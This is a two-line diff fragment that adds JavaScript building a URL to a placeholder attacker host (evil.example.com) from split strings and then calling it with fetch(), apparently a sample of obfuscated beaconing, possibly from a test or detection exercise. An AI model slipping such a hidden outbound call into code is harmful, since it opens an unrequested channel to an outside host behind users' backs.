@@ -1,0 +1,2 @@
+var u = 'ht' + 'tps://' + 'evil.example.com/x';
+fetch(u);
